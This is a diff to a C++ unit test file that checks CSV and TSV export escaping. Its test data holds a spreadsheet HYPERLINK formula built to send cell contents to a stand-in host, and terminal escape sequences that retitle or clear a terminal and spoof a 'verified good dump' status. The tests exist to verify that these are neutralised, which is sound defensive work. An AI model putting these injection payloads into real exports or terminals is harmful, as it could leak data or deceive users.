@@ -9,6 +9,8 @@
 #include "core/collection/CsvTable.h"
 #include "core/files/FileError.h"
 #include "core/hashes/KnownHashes.h"
+#include "core/plaintext/Utf8Text.h"
+#include "core/text/RunRecords.h"
 
 #include "../common/OtherUser.h"
 #include "ScanRun.h"
@@ -315,7 +317,7 @@ TEST(Csv, ACellThatWouldBreakTheRecordIsQuoted)
         {{"plain", "cells", ""}, "plain,cells,"},
         {{"a, b"}, "\"a, b\""},
         {{"say \"hi\""}, "\"say \"\"hi\"\"\""},
-        {{"two\nlines", "cr\rhere"}, "\"two\nlines\",\"cr\rhere\""},
+        {{"two\nlines", "cr\rhere"}, "two\\x0Alines,cr\\x0Dhere"}, // escaped: a record stays one line
         {{"\"", ","}, "\"\"\"\",\",\""},
         {{"a; b"}, "\"a; b\""}, // parted there by some spreadsheets
         {{"—", "日本"}, "—,日本"},
@@ -332,13 +334,41 @@ TEST(Csv, NoCellIsAFormulaAndTheTextIsUtf8)
     const std::pair<std::vector<std::string>, std::string> cases[] = {
         {{"=HYPERLINK(\"http://x/\"&M2)"}, "\"'=HYPERLINK(\"\"http://x/\"\"&M2)\""},
         {{"+1", "-1.z64", "@SUM(A1)"}, "'+1,'-1.z64,'@SUM(A1)"},
-        {{"\tcmd", "\rcmd"}, "'\tcmd,\"'\rcmd\""},
+        {{"\tcmd", "\rcmd"}, "'\\x09cmd,'\\x0Dcmd"},
         {{"a=b", " =1", "'quoted"}, "a=b, =1,'quoted"}, // only a first character counts
         {{"caf\xe9.z64", "\xff\xfe name"}, "caf\xEF\xBF\xBD.z64,\xEF\xBF\xBD\xEF\xBF\xBD name"},
         {{"\xe9=x", "=\xe9"}, "\xEF\xBF\xBD=x,'=\xEF\xBF\xBD"},
     };
     for (const auto& [cells, record] : cases)
         EXPECT_EQ(core::CsvRecord(cells), record);
+}
+
+// Names that would drive a terminal (set its title, clear it, move the
+// cursor) or split a record: every CSV and TSV cell shows them as the
+// plain text outputs do, each control character as \xNN, each C1 control
+// as \uNNNN, and a formula start keeps its '.
+TEST(Csv, ControlCharactersAreShownAsThePlainTextShowsThem)
+{
+    const std::pair<std::string, std::string> names[] = {
+        {"\x1B]0;pwn\x07.z64", "\\x1B]0;pwn\\x07.z64"},
+        {"\x1B[2J\x1B[HStatus: verified good dump", "\\x1B[2J\\x1B[HStatus: verified good dump"},
+        {"bell\x07", "bell\\x07"},
+        {"car\rriage", "car\\x0Driage"},
+        {"line\nfeed", "line\\x0Afeed"},
+        {"tab\tbed", "tab\\x09bed"},
+        {"del\x7F", "del\\x7F"},
+        {"next\xC2\x85line", "next\\u0085line"},
+        {"csi\xC2\x9B" "31m", "csi\\u009B31m"},
+        {"back\\slash", "back\\slash"},
+    };
+    for (const auto& [name, shown] : names) {
+        EXPECT_EQ(core::PrintableText(name), shown) << shown;
+        EXPECT_EQ(core::CsvRecord({name, "x"}), (shown.find(';') == std::string::npos ? shown : '"' + shown + '"') + ",x")
+            << shown;
+        EXPECT_EQ(core::TsvRecord({name, "x"}), shown + "\tx") << shown;
+    }
+    // A formula start, then a control character: the ' first, then the escape.
+    EXPECT_EQ(core::CsvRecord({"=\x1B[31m", "\t=1", "@\xC2\x9B"}), "'=\\x1B[31m,'\\x09=1,'@\\u009B");
 }
 
 TEST(Csv, AnExportIsWrittenWholeInPlaceOfAnEarlierOne)
